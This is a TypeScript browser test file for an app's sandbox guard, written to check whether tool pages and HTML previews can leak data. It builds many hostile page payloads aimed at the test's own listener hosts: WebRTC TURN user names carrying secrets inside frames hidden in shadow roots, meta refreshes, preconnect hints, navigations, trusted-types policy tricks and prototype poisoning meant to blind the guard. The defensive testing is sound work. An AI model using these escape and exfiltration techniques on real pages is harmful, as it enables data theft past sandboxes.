/**
 * What a tool's page, and a previewed page, can send out from under the guard: nothing, but for
 * what a tool's script gets by sending its own page away, which is measured. The browser has a
 * regular (persistent) profile, as a phone's has, whose every name lookup, connection and TURN
 * user name is watched (./support/net-watch); each hostile form gets a name and listeners of its
 * own, so what arrives says which form got out.
 *
 * Each form runs in a document of its own, built by the app's own code and put in the frames the
 * app puts it in, all side by side in one page: a form that makes a frame closes its page, and
 * would otherwise stop every form after it. The forms: a frame holding a peer connection inside a
 * shadow tree (made by script, open or closed, declarative, nested, moved in after load, written
 * in pieces, parsed by the markup methods that make declarative roots), the guard's own lists,
 * descriptors and observer options turned against it, setters that put a node in, a frame of any
 * kind anywhere, a refresh to an address, the page opened again by script, connection hints, ways
 * to navigate, frames and requests with an outside address. Then the real app: a tool offered by
 * the test computer and installed through the install sheet takes a note typed into it and tries
 * to send it out every way it knows, and previews with their scripts on offer a tapped link in a
 * shadow tree and close on a frame.
 */
import { afterAll, beforeAll, expect, test } from 'vitest';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { startComputer, type TestComputer } from '../computer/index';
import { allowBrowserOrigins } from '../computer/routes/prompts';
import { offerTool, toolboxOf } from '../computer/routes/toolbox';
import { buildHtmlPreviewDocument } from '../../src/preview/html/html-document';
import { attrText } from '../../src/sandbox/document-builder';
import { outerFrameDocument } from '../../src/sandbox/outer-frame';
import { TOOL_DIALOGS, TOOL_FRAME_ALLOW, TOOL_FRAME_SANDBOX, toolFrameDocument } from '../../src/toolbox/tool-frame';
import { buildToolDocument, TOOL_DOCUMENT_HEAD } from '../../src/toolbox/tool-document';
import { connectedDot, connectFresh } from './support/app';
import { appUrl, pageUrl } from './support/browser';
import { expectPromiseKept } from './support/locked-dom';
import { NetWatch, type Listeners } from './support/net-watch';
import { toast, toolFrame } from './support/toolbox';

/**
 * Text for a script: JSON, with nothing in it that ends the script element, and its frame, link
 * and meta tags split in two ("<if"+"rame"), so that the tag is whole only in the text the script
 * hands the parser, never in the page a tool's or preview's build reads.
 */
const js = (v: string) =>
  JSON.stringify(v)
    .replace(/<\//g, '<\\/')
    .replace(/<(\\\/)?(iframe|frame|object|embed|link|meta)/gi, (_m, close: string | undefined, name: string) => `<${close ?? ''}${name.slice(0, 2)}"+"${name.slice(2)}`);

/** A peer connection that asks the form's own STUN and TURN servers (by name), with a secret as its TURN user name. */
const peer = (l: Listeners) =>
  `try{var p=new RTCPeerConnection({iceServers:[{urls:'stun:${l.host}:${l.udpPort}'},{urls:'turn:${l.host}:${l.udpPort}',username:'secret-udp',credential:'x'},{urls:'turn:${l.host}:${l.tcpPort}?transport=tcp',username:'secret-tcp',credential:'x'}]});` +
  `p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)})}catch(e){}`;
/** A frame whose own document makes that peer connection, as markup. */
const frame = (l: Listeners) => `<iframe srcdoc="${attrText(`<script>${peer(l)}</script>`)}"></iframe>`;
/** Script that makes that frame as an element, `f`. */
const madeFrame = (l: Listeners) => `var f=document.createElement('iframe');f.srcdoc=${js(`<script>${peer(l)}</script>`)};`;
/** A script of its own scope. */
const script = (body: string) => `<script>(function(){try{${body}}catch(e){}})()</script>`;
/** Script that makes a host in the page, `h`. */
const host = `var h=document.createElement('div');document.body.appendChild(h);`;

/** What becomes of a form's page: it stays open, or its frame around it closes it. */
type Outcome = 'stays' | 'closes';
/** A form: its name, its markup, and what becomes of a tool's page and of a previewed one (the tool's, unless given). */
type Form = [name: string, markup: (l: Listeners) => string, tool: Outcome, preview?: Outcome];

/** A frame inside a shadow tree, in every way one gets there. */
const FRAMES_IN_SHADOW_TREES: Form[] = [
  ['a root made open by script', (l) => `<div id="so"></div>${script(`document.getElementById('so').attachShadow({mode:'open'}).innerHTML=${js(frame(l))}`)}`, 'stays'],
  ['a root made closed by script', (l) => `<div id="sc"></div>${script(`document.getElementById('sc').attachShadow({mode:'closed'}).innerHTML=${js(frame(l))}`)}`, 'stays'],
  ['a declarative open root', (l) => `<div><template shadowrootmode="open">${frame(l)}</template></div>`, 'stays'],
  ['a declarative closed root, in capitals', (l) => `<div><TEMPLATE SHADOWROOTMODE=closed>${frame(l)}</TEMPLATE></div>`, 'stays'],
  ['declarative roots nested', (l) => `<div><template shadowrootmode="closed"><p><template shadowrootmode="open">${frame(l)}</template></p></template></div>`, 'stays'],
  [
    'script roots nested',
    (l) => `<div id="sn"></div>${script(`var r=document.getElementById('sn').attachShadow({mode:'closed'}),p=document.createElement('p');r.appendChild(p);p.attachShadow({mode:'closed'}).innerHTML=${js(frame(l))}`)}`,
    'stays',
  ],
  [
    'a frame moved into a root after load',
    (l) => `<div id="sm"></div>${script(`var r=document.getElementById('sm').attachShadow({mode:'closed'}),t=document.createElement('template');t.innerHTML=${js(frame(l))};addEventListener('load',function(){setTimeout(function(){r.appendChild(t.content.firstChild)},200)})`)}`,
    'stays',
  ],
  ['a template\'s frame moved into a root', (l) => `<template id="tt">${frame(l)}</template><div id="st"></div>${script(`document.getElementById('st').attachShadow({mode:'closed'}).appendChild(document.getElementById('tt').content)`)}`, 'stays'],
  ['a frame in a root given its page later', (l) => `<div id="sl"></div>${script(`var f=document.createElement('iframe');document.getElementById('sl').attachShadow({mode:'closed'}).appendChild(f);setTimeout(function(){f.srcdoc=${js(`<script>${peer(l)}</script>`)}},200)`)}`, 'closes'],
  ['a frame made by script in a closed root', (l) => script(`${host}${madeFrame(l)}h.attachShadow({mode:'closed'}).appendChild(f)`), 'closes'],
  ['a declarative root inside an SVG style element', (l) => `<svg><style><div><template shadowrootmode="closed">${frame(l)}</template></div></style></svg>`, 'stays'],
  ['a declarative root whose name a write splits from the page', (l) => `${script(`document.write('<div><template shadow')`)}rootmode=closed>${frame(l)}</template></div>`, 'stays'],
  ['a declarative root written in two pieces', (l) => script(`document.write('<div><template shadowro');document.write('otmode=closed>'+${js(frame(l))}+'</template></div>')`), 'stays'],
  ['a declarative root given to setHTMLUnsafe', (l) => `<div id="su"></div>${script(`document.getElementById('su').setHTMLUnsafe('<div><template shadowrootmode=closed>'+${js(frame(l))}+'</template></div>')`)}`, 'stays'],
  [
    'a declarative root parsed apart and adopted',
    (l) => script(`var d=Document.parseHTMLUnsafe('<div id=x><template shadowrootmode=closed>'+${js(frame(l))}+'</template></div>');document.body.appendChild(document.adoptNode(d.getElementById('x')))`),
    'stays',
  ],
  [
    'a root an XSLT document brings in',
    (l) =>
      script(
        `var x=new DOMParser().parseFromString('<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:output method="html"/><xsl:template match="/"><div id="x"><template shadowrootmode="open"><p>in</p></template></div></xsl:template></xsl:stylesheet>','application/xml');` +
          `var t=new XSLTProcessor();t.importStylesheet(x);var d=t.transformToDocument(new DOMParser().parseFromString('<a/>','application/xml'));` +
          `var h=document.adoptNode(d.getElementById('x'));document.body.appendChild(h);var f=document.createElement('iframe');f.srcdoc=${js(`<script>${peer(l)}</script>`)};h.shadowRoot.appendChild(f)`,
      ),
    'stays',
  ],
  [
    'a declarative root given to setHTMLUnsafe once the built-ins a guard could call are replaced',
    (l) =>
      `<div id="sb"></div>${script(
        `String.prototype.replace=function(){return this};RegExp.prototype[Symbol.replace]=function(s){return s};Object.defineProperty(NodeList.prototype,'length',{get:function(){return 0}});` +
          `document.getElementById('sb').setHTMLUnsafe('<div><template shadowrootmode=closed>'+${js(frame(l))}+'</template></div>')`,
      )}`,
    'stays',
  ],
];

/**
 * The guard turned against itself: a list read past its end, a descriptor or an observer's options
 * that inherit members from Object.prototype, and the setters and methods that put a node in
 * without being one of the insertion methods.
 */
const throwing = `for(var i=0;i<8;i++)Object.defineProperty(NodeList.prototype,i,{get:function(){throw 0},configurable:true});`;
const GUARD_TURNED: Form[] = [
  ['a throwing index getter, then markup in a root', (l) => script(`${host}${throwing}h.attachShadow({mode:'closed'}).innerHTML=${js(frame(l))}`), 'stays'],
  ['a throwing index getter, then a frame in a root', (l) => script(`${host}var r=h.attachShadow({mode:'closed'});${madeFrame(l)}${throwing}r.appendChild(f)`), 'closes'],
  [
    'a descriptor poisoned while attachShadow runs, then markup in the root',
    (l) =>
      script(
        `${host}try{h.attachShadow({mode:'open',get delegatesFocus(){Object.defineProperty(Object.prototype,'get',{value:function(){return 1},configurable:true,writable:true});return false}})}catch(e){}` +
          `delete Object.prototype.get;h.shadowRoot.innerHTML=${js(frame(l))}`,
      ),
    'stays',
  ],
  [
    'a descriptor poisoned while attachShadow runs, then a frame in the root',
    (l) =>
      script(
        `${host}try{h.attachShadow({mode:'open',get delegatesFocus(){Object.defineProperty(Object.prototype,'get',{value:function(){return 1},configurable:true,writable:true});return false}})}catch(e){}` +
          `delete Object.prototype.get;${madeFrame(l)}h.shadowRoot.appendChild(f)`,
      ),
    'closes',
  ],
  ...(
    [
      ['a table head', `var tb=document.createElement('table');r.appendChild(tb);var x=document.createElement('thead');x.appendChild(f);tb.tHead=x`],
      ['a table foot', `var tb=document.createElement('table');r.appendChild(tb);var x=document.createElement('tfoot');x.appendChild(f);tb.tFoot=x`],
      ['a table caption', `var tb=document.createElement('table');r.appendChild(tb);var x=document.createElement('caption');x.appendChild(f);tb.caption=x`],
      ['an option a list adds', `var s=document.createElement('select');r.appendChild(s);var o=new Option('x');o.appendChild(f);s.add(o)`],
      ['an option its options add', `var s=document.createElement('select');r.appendChild(s);var o=new Option('x');o.appendChild(f);s.options.add(o)`],
      ['an option put in by index', `var s=document.createElement('select');r.appendChild(s);var o=new Option('x');o.appendChild(f);s.options[0]=o`],
    ] as const
  ).map(
    ([what, put]): Form => [
      `observer options from Object.prototype, then ${what} holding a frame`,
      (l) => script(`Object.prototype.characterData=false;Object.prototype.characterDataOldValue=true;${host}var r=h.attachShadow({mode:'open'});delete Object.prototype.characterData;delete Object.prototype.characterDataOldValue;${madeFrame(l)}${put}`),
      'closes',
    ],
  ),
];

/** A frame of any kind, made anywhere, put in the page: it closes the page (and only a frame with an address would be seen at once). */
const ANY_FRAME: Form[] = [
  ['a frame made by script put in the page', (l) => script(`${madeFrame(l)}document.body.appendChild(f)`), 'closes'],
  ['an object made by script put in the page', () => script(`var o=document.createElement('object');o.data='data:text/html,x';document.body.appendChild(o)`), 'closes'],
  ['a frame made in another document and adopted', (l) => script(`var d=document.implementation.createHTMLDocument('');var f=d.createElement('iframe');f.srcdoc=${js(`<script>${peer(l)}</script>`)};document.body.appendChild(f)`), 'closes'],
  ['a frame parsed apart and adopted', (l) => script(`var d=new DOMParser().parseFromString(${js(frame(l))},'text/html');document.body.appendChild(document.adoptNode(d.body.firstChild))`), 'stays'],
  ['a frame in a fragment of a range', (l) => script(`var g=document.createRange().createContextualFragment(${js(frame(l))});document.body.appendChild(g)`), 'stays'],
  [
    'a frame of an XML document adopted',
    (l) => script(`var d=new DOMParser().parseFromString(${js(`<r><iframe xmlns="http://www.w3.org/1999/xhtml" src="${l.url('', 'xml')}"/></r>`)},'application/xml');document.body.appendChild(document.adoptNode(d.documentElement.firstChild))`),
    'closes',
  ],
  ['a preconnect link of an XML document adopted', (l) => script(`var d=new DOMParser().parseFromString(${js(`<r><link xmlns="http://www.w3.org/1999/xhtml" rel="preconnect" href="${l.url('', 'xml')}"/></r>`)},'application/xml');document.head.appendChild(document.adoptNode(d.documentElement.firstChild))`), 'stays'],
];

/** A refresh to the form's listener. */
const to = (l: Listeners, path: string) => `0;url=${l.url(path)}`;
const REFRESHES: Form[] = [
  ['a meta refresh at once', (l) => `<meta http-equiv="refresh" content="${to(l, 'now')}">`, 'stays'],
  ['a meta refresh behind a character reference', (l) => `<meta http-equiv="&#82;efresh" content="${to(l, 'ref')}">`, 'stays'],
  ['a meta refresh in an SVG style element', (l) => `<svg><style><meta http-equiv="refresh" content="${to(l, 'svg')}"></style></svg>`, 'stays'],
  ['a meta refresh made by script', (l) => script(`setTimeout(function(){var m=document.createElement('meta');m.httpEquiv='refresh';m.content='${to(l, 'made')}';document.head.appendChild(m)},100)`), 'stays'],
  ['a meta tag armed by script later', (l) => `<meta id="armed" content="${to(l, 'armed')}">${script(`setTimeout(function(){document.getElementById('armed').setAttribute('http-equiv','refresh')},200)`)}`, 'stays'],
  ['a meta refresh whose tag a write splits from the page', (l) => `${script(`document.write('<me')`)}ta http-equiv="refresh" content="${to(l, 'split')}">`, 'stays'],
];

/** The page started over by script once it has loaded, which would take the link gate's listeners with it. */
const REOPENED: Form[] = [
  [
    'a declarative root written into the page opened again',
    (l) => script(`addEventListener('load',function(){setTimeout(function(){document.open();document.write('<div><template shadowrootmode=closed>'+${js(frame(l))}+'</template></div>');document.close()},100)})`),
    'stays',
  ],
  [
    'a link written into the page opened again, then clicked',
    (l) => script(`addEventListener('load',function(){setTimeout(function(){document.open();document.write('<a id=w href="${l.url('w')}">w</a>');document.close();var a=document.getElementById('w');if(a)a.click()},150)})`),
    'stays',
  ],
];

/** Connection hints, which no content policy governs: a name looked up and a connection opened with no action of anyone's. */
const link = (rel: string, href: string) => `var k=document.createElement('link');k.${rel};k.href=${js(href)};document.head.appendChild(k)`;
const HINTS: Form[] = [
  ['a preconnect link in the markup', (l) => `<link rel="preconnect" href="${l.url('', 'markup')}">`, 'stays'],
  ['a DNS-prefetch link in the markup, without a scheme', (l) => `<link rel=dns-prefetch href="//markup.${l.host}">`, 'stays'],
  ['prefetch and prerender links in the markup', (l) => `<link rel=prefetch href="${l.url('', 'prefetch')}"><LINK REL=prerender HREF="${l.url('', 'prerender')}">`, 'stays'],
  ['speculation rules', (l) => `<script type="speculationrules">${JSON.stringify({ prefetch: [{ source: 'list', urls: [l.url('', 'rules')] }], prerender: [{ source: 'list', urls: [l.url('p', 'rules')] }] })}</script>`, 'stays'],
  ['a link whose rel is set', (l) => script(link(`rel='PreConnect'`, l.url('', 'rel'))), 'stays'],
  ['a link whose rel attribute is set', (l) => script(link(`setAttribute('REL','dns-prefetch')`, l.url('', 'attr'))), 'stays'],
  ['a link whose rel attribute is set by name space', (l) => script(link(`setAttributeNS(null,'rel','preconnect')`, l.url('', 'ns'))), 'stays'],
  ['a link whose rel tokens are added', (l) => script(link(`relList.add('preconnect')`, l.url('', 'add'))), 'stays'],
  ['a link whose rel tokens are toggled', (l) => script(link(`relList.toggle('dns-prefetch')`, l.url('', 'toggle'))), 'stays'],
  ['a link whose rel token is replaced', (l) => script(`var k=document.createElement('link');k.rel='author';k.href=${js(l.url('', 'replace'))};document.head.appendChild(k);k.relList.replace('author','preconnect')`), 'stays'],
  ['a link whose rel tokens are assigned', (l) => script(link(`relList='preconnect'`, l.url('', 'list'))), 'stays'],
  ['a link whose rel tokens get a value', (l) => script(link(`relList.value='preconnect'`, l.url('', 'value'))), 'stays'],
  ['a link whose rel is an attribute node', (l) => script(`var a=document.createAttribute('rel');a.value='preconnect';${link(`setAttributeNode(a)`, l.url('', 'node'))}`), 'stays'],
  ['a link whose rel goes through its attribute map', (l) => script(`var a=document.createAttribute('rel');a.value='dns-prefetch';${link(`attributes.setNamedItem(a)`, l.url('', 'map'))}`), 'stays'],
  ['a link whose rel attribute node is changed', (l) => script(`${link(`rel='author'`, l.url('', 'changed'))};k.getAttributeNode('rel').value='preconnect'`), 'stays'],
  ['a link whose rel attribute text is changed', (l) => script(`${link(`rel='author'`, l.url('', 'text'))};k.getAttributeNode('rel').textContent='preconnect'`), 'stays'],
  ['a link in markup a script parses', (l) => script(`document.head.insertAdjacentHTML('beforeend',${js(`<link rel=preconnect href="${l.url('', 'parsed')}">`)})`), 'stays'],
  ['a link in markup a script writes', (l) => script(`document.write(${js(`<link rel=dns-prefetch href="${l.url('', 'written')}">`)})`), 'stays'],
  ['a link parsed apart and adopted', (l) => script(`var d=new DOMParser().parseFromString(${js(`<link rel=preconnect href="${l.url('', 'adopted')}">`)},'text/html');document.head.appendChild(document.adoptNode(d.head.firstChild))`), 'stays'],
];

/** Ways to navigate that a page can take from script, each to an address of the form's. */
const NAVIGATIONS: Form[] = [
  ['a click on a link that is in no document', (l) => script(`var a=document.createElement('a');a.href=${js(l.url('', 'click'))};a.click()`), 'closes'],
  ['a click dispatched on a link that is in no document', (l) => script(`var a=document.createElement('a');a.href=${js(l.url('', 'dispatch'))};a.dispatchEvent(new MouseEvent('click'))`), 'closes'],
  ['a click on the text of a link that is in no document', (l) => script(`var a=document.createElement('a'),s=document.createElement('span');a.href=${js(l.url('', 'text'))};a.appendChild(s);s.click()`), 'closes'],
  ['a click dispatched on an SVG link that is in no document', (l) => script(`var a=document.createElementNS('http://www.w3.org/2000/svg','a');a.setAttribute('href',${js(l.url('', 'svg'))});a.dispatchEvent(new MouseEvent('click'))`), 'closes'],
  ['a form submitted by script', (l) => `<form id="sf" action="${l.url('form')}"><input name="q" value="x"></form>${script(`document.getElementById('sf').submit()`)}`, 'closes'],
  ['a form submitted through its button', (l) => `<form action="${l.url('button')}"><button id="sb2">go</button></form>${script(`document.getElementById('sb2').click()`)}`, 'stays'],
  ['the page opened in its own place', (l) => script(`window.open(${js(l.url('', 'open'))},'_self')`), 'stays'],
  ['the navigation interface', (l) => script(`navigation.navigate(${js(l.url('', 'navigate'))})`), 'stays'],
];

/** Frames and requests with an address of the form's: refused by the policy, and (in a tool) the page closed. */
const ADDRESSES: Form[] = [
  ['a frame with an address in the markup', (l) => `<iframe src="${l.url('', 'markup')}"></iframe>`, 'stays'],
  ['an object and an embed with addresses in the markup', (l) => `<object data="${l.url('', 'object')}"></object><embed src="${l.url('', 'embed')}">`, 'stays'],
  ['a frame with an address made by script', (l) => script(`var f=document.createElement('iframe');f.src=${js(l.url('', 'made'))};document.body.appendChild(f)`), 'closes'],
  ['a frame with an address in markup a script parses', (l) => script(`document.body.insertAdjacentHTML('beforeend',${js(`<iframe src="${l.url('', 'parsed')}"></iframe>`)})`), 'stays'],
  ['a picture with an address', (l) => `<img src="${l.url('', 'img')}" alt="">`, 'closes', 'stays'],
  ['a request by script', (l) => script(`fetch(${js(l.url('', 'fetch'))}).catch(function(){})`), 'closes', 'stays'],
];

/** Other ways a page may ask the browser for an address. */
const MORE: Form[] = [
  ['speculation rules made by script', (l) => script(`var s=document.createElement('script');s.type='speculationrules';s.textContent=JSON.stringify({prefetch:[{source:'list',urls:[${js(l.url('', 'rules'))}]}],prerender:[{source:'list',urls:[${js(l.url('p', 'rules'))}]}]});document.head.appendChild(s)`), 'stays'],
  ['a compression dictionary link made by script', (l) => script(link(`rel='compression-dictionary'`, l.url('', 'dict'))), 'stays'],
  ['a deferred request', (l) => script(`fetchLater(${js(l.url('', 'later'))})`), 'stays'],
  ['an attribution source', (l) => script(`var i=new Image();i.attributionSrc=${js(l.url('', 'attr'))};`), 'stays'],
  ['an interest group', (l) => script(`navigator.joinAdInterestGroup({owner:${js(l.url().slice(0, -1))},name:'x',biddingLogicURL:${js(l.url('b', 'bid'))}},1000).catch(function(){})`), 'stays'],
  ['a paint worklet', (l) => script(`CSS.paintWorklet.addModule(${js(l.url('w.js', 'worklet'))}).catch(function(){})`), 'stays'],
  ['an audio worklet', (l) => script(`new AudioContext().audioWorklet.addModule(${js(l.url('a.js', 'audio'))}).catch(function(){})`), 'stays'],
  ['a shared storage worklet', (l) => script(`window.sharedStorage.worklet.addModule(${js(l.url('s.js', 'shared'))}).catch(function(){})`), 'stays'],
  ['browsing topics', (l) => script(`fetch(${js(l.url('', 'topics'))},{browsingTopics:true}).catch(function(){});document.browsingTopics().catch(function(){})`), 'closes', 'stays'],
];

/** Markup with a DNS-prefetch and a preconnect link to the form's names under `label`. */
const hinting = (l: Listeners, label: string) => `<link rel=dns-prefetch href="//${label}-dns.${l.host}"><link rel=preconnect href="${l.url('', `${label}-pre`)}">`;
/** Script for an object whose text is `v`. */
const textOf = (v: string) => `{toString:function(){return ${js(v)}}}`;
/** Script for an object whose text is `first` the first time it is asked for and `then` after. */
const turning = (first: string, then: string) => `{n:0,toString:function(){return this.n++?${js(then)}:${js(first)}}}`;
/** Script that sends the page away (a name of the form's arrives) when what `x` gives is a link element. */
const ifLink = (l: Listeners, x: string) => `if((${x}) instanceof HTMLLinkElement)location.href=${js(l.url('', 'got-a-link'))}`;
const XHTML = 'http://www.w3.org/1999/xhtml';
/** Script for a document of XML parsed from `xml`. */
const xml = (text: string) => `new DOMParser().parseFromString(${js(text)},'application/xml')`;
/** Script for a template of a new XHTML document, left apart, whose content the XML parser makes of `markup`: `t`. */
const xhtmlTemplate = (markup: string) => `var t=document.implementation.createDocument(${js(XHTML)},'html',null).createElementNS(${js(XHTML)},'template');t.innerHTML=${js(markup)};`;
/** Script that puts `option` into a new list in the page by its index, where no insertion method is called. */
const byIndex = (option: string) => `var s=document.createElement('select');document.body.appendChild(s);s.options[0]=${option}`;

/**
 * The guard's last ways in: markup handed over as an object, or as text that changes between
 * readings, and every way to a link element (by name, by name space, as a document's root, by a
 * custom element, in a document of XML, whole or in markup, put in where no door of the guard's
 * stands). None may hint.
 */
/** Each method and setter that turns what it is handed into markup, handed `m` (script for it). */
const MARKUP_TAKERS: [string, (m: string) => string][] = [
  ['insertAdjacentHTML', (m) => `document.body.insertAdjacentHTML('beforeend',${m})`],
  ['setHTMLUnsafe', (m) => `var d=document.createElement('div');document.body.appendChild(d);d.setHTMLUnsafe(${m})`],
  ['innerHTML', (m) => `var d=document.createElement('div');document.body.appendChild(d);d.innerHTML=${m}`],
  ['outerHTML', (m) => `var d=document.createElement('div');document.body.appendChild(d);d.outerHTML=${m}`],
  ["a shadow root's innerHTML", (m) => `var d=document.createElement('div');document.body.appendChild(d);d.attachShadow({mode:'open'}).innerHTML=${m}`],
  ["a template's innerHTML", (m) => `var t=document.createElement('template');t.innerHTML=${m};document.head.appendChild(t.content)`],
  ['createContextualFragment', (m) => `document.head.appendChild(document.createRange().createContextualFragment(${m}))`],
  ['parseHTMLUnsafe', (m) => `document.head.append(document.adoptNode(Document.parseHTMLUnsafe(${m}).head))`],
  ['parseFromString', (m) => `document.head.append(document.adoptNode(new DOMParser().parseFromString(${m},'text/html').head))`],
  ['write', (m) => `document.write(${m})`],
];

/**
 * The guard's last ways in: markup handed over as an object, a command whose text changes between
 * readings, and every way to a link element (by name, by name space, as a document's root, by a
 * custom element, in a document of XML, whole or in markup, put in where no door of the guard's
 * stands). None may hint.
 */
const LAST_WAYS: Form[] = [
  ...MARKUP_TAKERS.map(([name, take]): Form => [`hinting links handed to ${name} as an object`, (l) => script(take(textOf(hinting(l, 'object')))), 'stays']),
  [
    'a frame for insertHTML behind a command whose text changes',
    (l) => `<div id="lw-e" contenteditable>x</div>${script(`var e=document.getElementById('lw-e');e.focus();getSelection().selectAllChildren(e);document.execCommand(${turning('bold', 'insertHTML')},false,${js(frame(l))})`)}`,
    'stays',
  ],
  ['a link element made by name', (l) => script(ifLink(l, `document.createElement('LINK')`)), 'stays'],
  ['a link element made by name space, with a prefix', (l) => script(ifLink(l, `document.createElementNS(${js(XHTML)},'h:link')`)), 'stays'],
  ['a link element that roots a new document', (l) => script(ifLink(l, `document.implementation.createDocument(${js(XHTML)},'link',null).documentElement`)), 'stays'],
  ['a link element a custom element extends', (l) => script(`customElements.define('x-hint',class extends HTMLLinkElement{},{extends:'link'});${ifLink(l, `new (customElements.get('x-hint'))()`)}`), 'stays'],
  ['a link element of a document of XML', (l) => script(ifLink(l, `${xml(`<r xmlns="${XHTML}"><link rel="author"/></r>`)}.documentElement.firstChild`)), 'stays'],
  ['a link element of XML markup, its name prefixed', (l) => script(`var r=${xml('<r/>')}.documentElement;r.innerHTML=${js(`<h:link xmlns:h="${XHTML}" rel="author"/>`)};${ifLink(l, 'r.firstChild')}`), 'stays'],
  ['a preconnect link in an option of a document of XML, put in by index', (l) => script(byIndex(`${xml(`<select xmlns="${XHTML}"><option>x<link rel="preconnect" href="${l.url('', 'option')}"/></option></select>`)}.documentElement.firstChild`)), 'stays'],
  [
    'a preconnect link in an option XSLT makes, put in by index',
    (l) =>
      script(
        `var t=new XSLTProcessor();t.importStylesheet(${xml(`<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/"><select xmlns="${XHTML}"><option>x<link rel="preconnect" href="${l.url('', 'xslt')}"/></option></select></xsl:template></xsl:stylesheet>`)});` +
          `var x=${xml('<a/>')};${byIndex('t.transformToFragment(x,x).firstChild.firstChild')}`,
      ),
    'stays',
  ],
  ...(
    [
      ["by its options' index", (o: string) => byIndex(o)],
      ["by the list's own index", (o: string) => `var s=document.createElement('select');document.body.appendChild(s);s[0]=${o}`],
      ['by the list adding it', (o: string) => `var s=document.createElement('select');document.body.appendChild(s);s.add(${o})`],
    ] as const
  ).map(
    ([how, put], i): Form => [
      `prefixed links the XML parser puts in a template of an XHTML document left apart, put in ${how}`,
      (l) => script(`${xhtmlTemplate(`<h:option xmlns:h="${XHTML}">x<h:link rel="preconnect" href="${l.url('', `t${i}`)}"/><h:link rel="dns-prefetch" href="//t${i}-dns.${l.host}"/></h:option>`)}${put('t.content.firstChild')}`),
      'stays',
    ],
  ),
  [
    'prefixed links in a template inside a template of an XHTML document left apart, put in by index',
    (l) => script(`${xhtmlTemplate(`<h:template xmlns:h="${XHTML}"><h:option>x<h:link rel="preconnect" href="${l.url('', 'nested')}"/></h:option></h:template>`)}${byIndex('t.content.firstChild.content.firstChild')}`),
    'stays',
  ],
  [
    'a preconnect link in an option in a template of XML, put in by index',
    (l) => script(byIndex(`${xml(`<template xmlns="${XHTML}"><select><option>x<link rel="preconnect" href="${l.url('', 'template')}"/></option></select></template>`)}.documentElement.content.firstChild.firstChild`)),
    'stays',
  ],
];

/** Script run on its own, so that a step the browser refuses leaves the next one to be tried. */
const step = (body: string) => `try{${body}}catch(e){}`;
/** Script that has the page's own policy require trusted types: a meta tag put in as an element. */
const requiring = `var m=document.createElement('meta');m.httpEquiv='Content-Security-Policy';m.content="require-trusted-types-for 'script'";document.head.appendChild(m)`;
/** The same meta tag, put in as markup. */
const requiringByMarkup = `document.head.insertAdjacentHTML('beforeend',${js(`<meta http-equiv="Content-Security-Policy" content="require-trusted-types-for 'script'">`)})`;
/**
 * A default policy, which the browser hands every text a script gives the parser once trusted
 * types are required, that turns what the guard made inert back into what it was.
 */
const undoing = `trustedTypes.createPolicy('default',{createHTML:function(s){return s.replace(/x-(iframe|link)/g,'$1').replace(/shadowrootmod&#101;/g,'shadowroot'+'mode')}})`;
/** Markup of a declarative root holding the form's frame (its name split, so no build of the page reads it). */
const declarative = (l: Listeners, mode = 'open') => `'<div><template shadowroot'+'mode=${mode}>'+${js(frame(l))}+'</template></div>'`;

/**
 * The browser's own policy turned against the guard: a page that requires trusted types and makes
 * a default policy would have the browser parse what that policy returns, not what the guard
 * checked. No page may make a policy, and a meta tag of policy a script puts in as markup closes
 * the page.
 */
const TRUSTED_TYPES: Form[] = [
  ['a default policy undoing the defusing of a declarative root that holds a frame', (l) => script(`${host}${step(requiring)}${step(undoing)}${step(`h.setHTMLUnsafe(${declarative(l)})`)}`), 'stays'],
  ['a default policy turning inert links back into links', (l) => script(`${step(requiring)}${step(undoing)}${step(`document.head.insertAdjacentHTML('beforeend',${js(hinting(l, 'tt'))})`)}`), 'stays'],
  ['a default policy undoing the defusing of a frame put in the page', (l) => script(`${step(requiring)}${step(undoing)}${step(`document.body.insertAdjacentHTML('beforeend',${js(frame(l))})`)}`), 'stays'],
  [
    'the meta tag put in as markup, then a default policy undoing a declarative root and links',
    (l) => script(`${host}${step(requiringByMarkup)}${step(undoing)}${step(`h.setHTMLUnsafe(${declarative(l, 'closed')})`)}${step(`document.head.insertAdjacentHTML('beforeend',${js(hinting(l, 'ttm'))})`)}`),
    'closes',
  ],
  ['a default policy without the meta tag', (l) => script(`${host}${step(undoing)}${step(`h.setHTMLUnsafe(${declarative(l)})`)}${step(`document.head.insertAdjacentHTML('beforeend',${js(hinting(l, 'np'))})`)}`), 'stays'],
  ['the meta tag without a policy', (l) => script(`${host}${step(requiring)}${step(`h.setHTMLUnsafe(${declarative(l)})`)}${step(`document.head.insertAdjacentHTML('beforeend',${js(hinting(l, 'nm'))})`)}`), 'stays'],
];

const ALL_FORMS: [group: string, forms: Form[]][] = [
  ['frames in shadow trees', FRAMES_IN_SHADOW_TREES],
  ['the guard turned against itself', GUARD_TURNED],
  ['any frame', ANY_FRAME],
  ['refreshes', REFRESHES],
  ['the page opened again', REOPENED],
  ['connection hints', HINTS],
  ['navigations', NAVIGATIONS],
  ['outside addresses', ADDRESSES],
  ['other ways to an address', MORE],
  ['the last ways in', LAST_WAYS],
  ['trusted types', TRUSTED_TYPES],
];

/** A form's page. */
const pageOf = (markup: string) => `<!doctype html><html><head><title>hostile</title></head><body><h1 id="title">Hostile</h1>\n${markup}\n<p id="end">end</p></body></html>`;

type Kind = 'tool' | 'preview' | 'preview without scripts';

/**
 * A form's page as the frame around it holds it: a tool's, or a preview's with or without scripts.
 * `ahead`: markup put in a tool's document before its guard.
 */
async function framed(kind: Kind, html: string, ahead = ''): Promise<{ srcdoc: string; sandbox: string; allow: string }> {
  if (kind === 'tool') {
    const doc = toolFrameDocument(buildToolDocument(new Map([['index.html', new TextEncoder().encode(html)]])), []).replace(TOOL_DOCUMENT_HEAD, TOOL_DOCUMENT_HEAD + ahead);
    return { srcdoc: outerFrameDocument(doc, { sandbox: TOOL_FRAME_SANDBOX, allow: TOOL_FRAME_ALLOW }), sandbox: TOOL_FRAME_SANDBOX, allow: TOOL_FRAME_ALLOW };
  }
  const doc = await buildHtmlPreviewDocument(html, async () => null, kind === 'preview');
  return { srcdoc: outerFrameDocument(doc.html, { sandbox: 'allow-scripts' }), sandbox: 'allow-scripts', allow: '' };
}

/** Why the frame around a form's page closed it, by form, as the last `sideBySide` saw. */
const closedFor: Record<string, string> = {};

/**
